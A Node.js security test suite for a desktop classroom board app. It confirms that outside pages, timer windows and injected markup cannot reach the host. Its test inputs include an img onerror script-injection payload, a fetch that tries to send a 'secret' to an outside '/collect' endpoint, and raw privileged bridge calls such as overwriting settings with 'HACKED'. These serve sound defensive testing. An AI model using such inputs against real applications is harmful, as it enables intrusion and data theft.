'use strict';

// Every way into the host that an outside page, a timer window or markup
// injected into the board could try, tried in real windows, each with what
// must happen.

const { test, before, after } = require('node:test');
const assert = require('node:assert/strict');
const fs = require('node:fs');
const path = require('node:path');
const { makeHome, withBoard, waitFor, runHost, pageProcesses, within } = require('../../../test-support/host-probe');
const { startOutsideServer, LESSON_FILE } = require('./outside_pages');

const BOARD = 'dasompan://board/index.html';
const POLICY = {
  'default-src': ["'self'"],
  'script-src': ["'self'"],
  'style-src': ["'self'", "'unsafe-inline'"],
  'img-src': ["'self'", 'data:', 'http://220.69.171.28:8080'],
  'connect-src': ["'self'", 'https://open.neis.go.kr'],
  'font-src': ["'self'"],
  'media-src': ["'self'"],
  'frame-src': ["'self'"],
  'worker-src': ["'self'"],
  'object-src': ["'none'"],
  'base-uri': ["'none'"],
  'form-action': ["'none'"],
};

let outside;
before(async () => { outside = await startOutsideServer(); });
after(async () => { await outside.close(); });

// A fresh home whose Downloads folder is where WebKit would put a download
// that nobody asked about, and a settings file to tell whether it changed.
function makeDoorHome() {
  const home = makeHome();
  home.downloads = path.join(home.root, 'Downloads');
  fs.mkdirSync(home.downloads);
  fs.writeFileSync(path.join(home.config, 'user-dirs.dirs'), 'XDG_DOWNLOAD_DIR="$HOME/Downloads"\n');
  home.doorEnv = { HOME: home.root };
  return home;
}

// `settings`: what to put in the settings file once the board has booted, to
// tell later whether anything wrote it.
function withDoorBoard(run, { settings = 'ORIGINAL' } = {}) {
  const home = makeDoorHome();
  return withBoard(run, { home, env: home.doorEnv, booted: true, settings });
}

const decisions = (probe) => probe.request('decisions');

// Waits until the application has decided on `label` showing `address`.
async function navigationDecision(probe, label, address) {
  return waitFor(async () => (await decisions(probe)).navigations
    .find((n) => n.label === label && n.address === address), `a decision on ${label} showing ${address}`);
}

async function openWebPage(probe, label) {
  await probe.eval(`await window.tool.openUrl(${JSON.stringify(label)}, ${JSON.stringify(outside.url)}, '바깥 페이지'); return 1`);
  await waitFor(async () => probe.window(label), 'the web-page window');
  await probe.ready(label);
}

const WEB_PAGE_DOORS = [
  {
    door: 'navigating the page to the board',
    async attempt(probe, label) {
      await probe.eval(`window.__stillHere = true; location.href = ${JSON.stringify(BOARD)}; return 1`, label);
      const decision = await navigationDecision(probe, label, BOARD);
      return { allowed: decision.allowed, page: await probe.eval('return [location.href, window.__stillHere]', label) };
    },
    expected: () => ({ allowed: false, page: [outside.url, true] }),
  },
  {
    door: 'loading a board script with a script tag',
    async attempt(probe, label) {
      const loaded = await probe.eval(`const script = document.createElement('script');
        script.src = 'dasompan://board/js/state.js';
        const done = new Promise((resolve) => { script.onload = () => resolve('loaded'); script.onerror = () => resolve('failed'); });
        document.head.append(script);
        return [await done, typeof NEIS_BASE]`, label);
      return { loaded };
    },
    expected: () => ({ loaded: ['failed', 'undefined'] }),
  },
  {
    door: 'framing the board',
    async attempt(probe, label) {
      const address = BOARD + '?framed';
      await probe.eval(`const frame = document.createElement('iframe');
        frame.id = 'board-frame';
        frame.src = ${JSON.stringify(address)};
        document.body.append(frame); return 1`, label);
      const decision = await navigationDecision(probe, label, address);
      return {
        allowed: decision.allowed,
        // Still the empty document of the page's own origin, so readable.
        frame: await probe.eval('return document.getElementById("board-frame").contentWindow.location.href', label),
      };
    },
    expected: () => ({ allowed: false, frame: 'about:blank' }),
  },
  {
    door: 'downloading a file into the Downloads folder',
    async attempt(probe, label, home) {
      await probe.eval('document.getElementById("lesson").click(); return 1', label);
      const [dialog] = await waitFor(async () => { const d = await probe.dialogs(); return d.length > 0 && d; }, 'a save dialog');
      const whileAsking = fs.readdirSync(home.downloads);
      await probe.request('answer_save_dialog', { path: null });
      const [record] = (await decisions(probe)).downloads.filter((d) => d.label === label);
      return { dialog: [dialog.kind, dialog.proposedName], whileAsking, answer: record.answer, afterCancel: fs.readdirSync(home.downloads) };
    },
    expected: () => ({ dialog: ['save', LESSON_FILE.name], whileAsking: [], answer: null, afterCancel: [] }),
  },
  {
    door: 'opening a window of its own',
    async attempt(probe, label) {
      const opened = await probe.eval('return window.open(location.href) !== null', label);
      return { opened, windows: (await probe.windows()).map((w) => w.label).sort() };
    },
    expected: (label) => ({ opened: false, windows: ['main', label] }),
  },
  {
    door: 'calling into the host',
    async attempt(probe, label, home) {
      const seen = await probe.eval(`return {
        shell: typeof window.dasompanShell,
        handler: typeof (window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.dasompanHost),
        push: typeof window.__dasompanPush }`, label);
      return { seen, settings: fs.readFileSync(home.settingsFile, 'utf8') };
    },
    expected: () => ({ seen: { shell: 'undefined', handler: 'undefined', push: 'undefined' }, settings: 'ORIGINAL' }),
  },
];

test('an outside page in a web-page window gets nothing of the board', async () => {
  await withDoorBoard(async (probe, home) => {
    const label = 'web_doors';
    await openWebPage(probe, label);
    for (const row of WEB_PAGE_DOORS) {
      assert.deepEqual(await row.attempt(probe, label, home), row.expected(label), row.door);
    }
    const served = (await decisions(probe)).requests.filter((r) => r.label === label);
    assert.deepEqual(served.map((r) => [r.address, r.served]), [['dasompan://board/js/state.js', false]],
      'the page\'s one request of the private scheme was refused');
  });
});

test('a download the teacher agrees to is saved where the teacher chose, and the board itself never downloads', async () => {
  await withDoorBoard(async (probe, home) => {
    const label = 'web_lesson';
    await openWebPage(probe, label);
    await probe.eval('document.getElementById("lesson").click(); return 1', label);
    await waitFor(async () => (await probe.dialogs()).length > 0, 'a save dialog');
    const chosen = path.join(home.root, '내 자료', 'lesson.txt');
    fs.mkdirSync(path.dirname(chosen));
    assert.equal(await probe.request('answer_save_dialog', { path: chosen }), true);
    await waitFor(() => fs.existsSync(chosen) && fs.readFileSync(chosen, 'utf8') === LESSON_FILE.content, 'the saved file')
      .catch(async (error) => {
        // What the host made of the download, to tell a failed one from a slow one.
        const seen = { decisions: (await decisions(probe)).downloads, dialogs: await probe.dialogs(), files: fs.readdirSync(path.dirname(chosen)) };
        throw new Error(`${error.message}; ${JSON.stringify(seen)}`);
      });
    assert.deepEqual(fs.readdirSync(home.downloads), []);

    // The board and its tools never download: their documents have no way
    // to start a download, and one started for them anyway is refused
    // without a question.
    await probe.eval('await window.tool.open("timer", {}); return 1');
    const timer = await waitFor(async () => (await probe.windows()).find((w) => w.label.startsWith('timer_')), 'the timer');
    for (const label of ['main', timer.label]) {
      await probe.request('download', { label, uri: outside.origin + LESSON_FILE.path });
      const record = await waitFor(async () => (await decisions(probe)).downloads.find((d) => d.label === label),
        `a decision on a download for ${label}`);
      assert.deepEqual([record.answer, await probe.dialogs(), fs.readdirSync(home.downloads)], [null, [], []], label);
    }
  });
});

test('a web-page window asked to be hidden, frameless, on top and huge is an ordinary window on the screen', async () => {
  await withDoorBoard(async (probe) => {
    const label = 'web_unruly';
    await probe.eval(`await window.dasompanShell.windows.create(${JSON.stringify(label)}, {
      url: ${JSON.stringify(outside.url)}, visible: false, decorations: false, alwaysOnTop: true, resizable: false,
      maximizable: false, width: 16384, height: 16384, minWidth: 16384, minHeight: 16384, x: -3000, y: 5000 });
      return 1`);
    const [screen] = await probe.request('screen');
    const onScreen = (frame) => frame.x >= screen.x && frame.y >= screen.y &&
      frame.x + frame.width <= screen.x + screen.width && frame.y + frame.height <= screen.y + screen.height;
    // Framed by the window manager, title bar and all, and on the screen. The
    // manager frames the window first and places it after, in its own time:
    // a frame seen between the two is not yet where it ends up.
    let last = null;
    const page = await waitFor(async () => {
      last = await probe.window(label);
      const w = last;
      return w && w.visible && w.frame && w.frame.width >= w.width && w.frame.height > w.height && onScreen(w.frame) && w;
    }, 'the web-page window to show in its frame on the screen').catch((error) => {
      throw new Error(`${error.message}: last seen ${JSON.stringify(last)} on ${JSON.stringify(screen)}`);
    });
    assert.deepEqual({ decorated: page.decorated, keepAbove: page.keepAbove, resizable: page.resizable },
      { decorated: true, keepAbove: false, resizable: true });
  });
});

// Sends one call from a document straight to the host's relay, as a script in
// the page could, and answers "allowed" or "refused: why".
const RAW_CALL = `const call = (op, args) => new Promise((resolve) => {
    const id = 'door-' + Math.random();
    const onReply = (event) => {
      const reply = JSON.parse(event.detail);
      if (reply.id !== id) return;
      document.removeEventListener('dasompan-shell:reply', onReply);
      resolve(reply.ok ? 'allowed' : 'refused: ' + reply.error);
    };
    document.addEventListener('dasompan-shell:reply', onReply);
    document.dispatchEvent(new CustomEvent('dasompan-shell:call', { detail: JSON.stringify({ id, op, args }) }));
  });`;

const TIMER_DOORS = [
  { door: 'saving the settings', op: 'command', args: { command: 'settings_save', args: { content: 'HACKED' } } },
  { door: 'saving a backup', op: 'command', args: { command: 'backup_save', args: { content: 'x', defaultName: 'x.json' } } },
  { door: 'loading the settings', op: 'command', args: { command: 'settings_load', args: {} } },
  { door: 'opening a window', op: 'window.create', args: { label: 'web_from_timer', options: { url: 'https://example.org/' } } },
  { door: 'finding the board', op: 'window.lookup', args: { label: 'main' } },
  { door: 'minimising the board', op: 'window.minimize', args: { label: 'main' } },
  { door: 'closing the board', op: 'window.close', args: { label: 'main' } },
  { door: 'speaking for the board', op: 'event.emit', args: { event: 'tool:theme', payload: {} } },
];

test('a timer window reaches only its own window and shows only the timer document', async () => {
  await withDoorBoard(async (probe, home) => {
    await probe.eval('await window.tool.open("timer", {}); return 1');
    const timer = await waitFor(async () => (await probe.windows()).find((w) => w.label.startsWith('timer_') && w.visible),
      'the timer window to show itself');
    await probe.ready(timer.label);
    for (const row of TIMER_DOORS) {
      const answer = await probe.eval(`${RAW_CALL} return await call(${JSON.stringify(row.op)}, ${JSON.stringify(row.args)})`,
        timer.label);
      assert.match(answer, /^refused: .*not allowed/, row.door);
    }
    // What the refusals would have done had they gone through.
    const board = await probe.window('main');
    assert.deepEqual({
      settings: fs.readFileSync(home.settingsFile, 'utf8'),
      dialogs: await probe.dialogs(),
      windows: (await probe.windows()).map((w) => w.label).sort(),
      boardMinimised: board.minimized,
    }, { settings: 'ORIGINAL', dialogs: [], windows: ['main', timer.label], boardMinimised: false });
    // Its own window it may use.
    assert.equal(await probe.eval(`${RAW_CALL} return await call('window.is_maximized', {})`, timer.label), 'allowed');

    await probe.eval('window.__stillHere = true; location.href = "../index.html"; return 1', timer.label);
    const decision = await navigationDecision(probe, timer.label, BOARD);
    assert.deepEqual([decision.allowed, await probe.eval('return [location.href, window.__stillHere]', timer.label)],
      [false, [timer.uri, true]], 'navigating the timer to the board');
  });
});

function directives(policy) {
  return Object.fromEntries(policy.split(';').map((d) => d.trim().split(/\s+/)).filter((d) => d[0])
    .map(([name, ...sources]) => [name, sources]));
}

test('every board document carries the content policy, and injected markup runs nothing', async () => {
  await withDoorBoard(async (probe) => {
    await probe.eval('await window.tool.open("timer", {}); return 1');
    const timer = await waitFor(async () => (await probe.windows()).find((w) => w.label.startsWith('timer_')), 'the timer');
    await probe.ready(timer.label);
    for (const label of ['main', timer.label]) {
      const header = await probe.eval('return (await fetch(location.href)).headers.get("content-security-policy")', label);
      assert.deepEqual(directives(header), POLICY, label);
    }
    const { requests } = await decisions(probe);
    const served = requests.filter((r) => r.served);
    assert.ok(served.some((r) => r.address === BOARD) && served.some((r) => r.address.startsWith('dasompan://board/tools/timer.html')));
    for (const request of served) {
      assert.deepEqual(directives(request.headers['Content-Security-Policy'] || ''), POLICY, request.address);
    }

    // A picture whose error handler was slipped into the board's markup: the
    // policy reports the handler it blocked, and the picture's error arrives
    // after the handler would have run.
    const injected = await probe.eval(`
      const blocked = new Promise((resolve) => document.addEventListener('securitypolicyviolation',
        (e) => resolve([e.violatedDirective, e.blockedURI]), { once: true }));
      const holder = document.createElement('div');
      document.body.append(holder);
      holder.innerHTML = '<img src="no-such-picture.png" onerror="window.__injected = true">';
      await new Promise((resolve) => holder.firstChild.addEventListener('error', resolve));
      return { blocked: await blocked, ran: window.__injected === true }`);
    assert.deepEqual(injected, { blocked: ['script-src-attr', 'inline'], ran: false });

    // Data sent anywhere but the board's services.
    const sent = await probe.eval(`
      try { await fetch(${JSON.stringify(outside.origin + '/collect?secret=1')}); return 'sent' } catch (e) { return 'failed' }`);
    assert.deepEqual([sent, outside.hits.filter((hit) => hit.startsWith('/collect'))], ['failed', []]);
  });
});

test('a board that crashes again and again is reloaded twice, then closes itself with a message; a start opens it afresh', async () => {
  await withDoorBoard(async (probe, home) => {
    const crashes = async () => (await decisions(probe)).crashes;
    // A killed process is still listed until it is reaped, which may come
    // just after the host has noticed the crash.
    const killed = new Set();
    for (let crash = 1; crash <= 3; crash += 1) {
      const pages = pageProcesses(probe.child.pid).filter((pid) => !killed.has(pid));
      assert.ok(pages.length > 0, 'the board has a page process');
      for (const pid of pages) {
        process.kill(pid, 'SIGKILL');
        killed.add(pid);
      }
      await waitFor(async () => (await crashes()).length === crash, `crash ${crash} to be noticed`);
      if (crash < 3) {
        await probe.booted();
        assert.deepEqual(await probe.dialogs(), [], `no message after crash ${crash}`);
      }
    }
    assert.deepEqual((await crashes()).map((c) => c.reloaded), [true, true, false]);
    // No dead window stays behind: the board's window is gone, and only the
    // message is left, which keeps the process until it is read.
    await waitFor(async () => (await probe.windows()).length === 0, 'the board window to close itself');
    const [message] = await probe.dialogs();
    assert.equal(message.text, '다솜판 화면이 여러 번 연달아 멈춰 창을 닫았습니다.\n다솜판을 다시 실행해 주세요.');
    // A reload would have started a page process at once.
    assert.deepEqual(pageProcesses(probe.child.pid).filter((pid) => !killed.has(pid)), []);

    // Starting the program again meanwhile opens a new board, which is
    // counted afresh: it does not take its first crash for a fourth.
    const second = await runHost(home, home.doorEnv);
    assert.equal(second.code, 0, second.stderr);
    await probe.booted();
    const pages = pageProcesses(probe.child.pid).filter((pid) => !killed.has(pid));
    for (const pid of pages) process.kill(pid, 'SIGKILL');
    await waitFor(async () => (await crashes()).length === 4, 'the new board\'s crash to be noticed');
    assert.equal((await crashes())[3].reloaded, true);
    await probe.booted();

    // Once the board is closed and the message read, the process ends.
    await probe.request('close', { label: 'main' });
    await waitFor(async () => (await probe.windows()).length === 0, 'the new board to close');
    assert.deepEqual((await probe.dialogs()).map((d) => d.text), [message.text], 'the unread message keeps the process');
    await probe.request('close_message_boxes');
    assert.deepEqual(await within(probe.exited, 15000, 'still running'), { code: 0, signal: null });
  }, { settings: null });
});
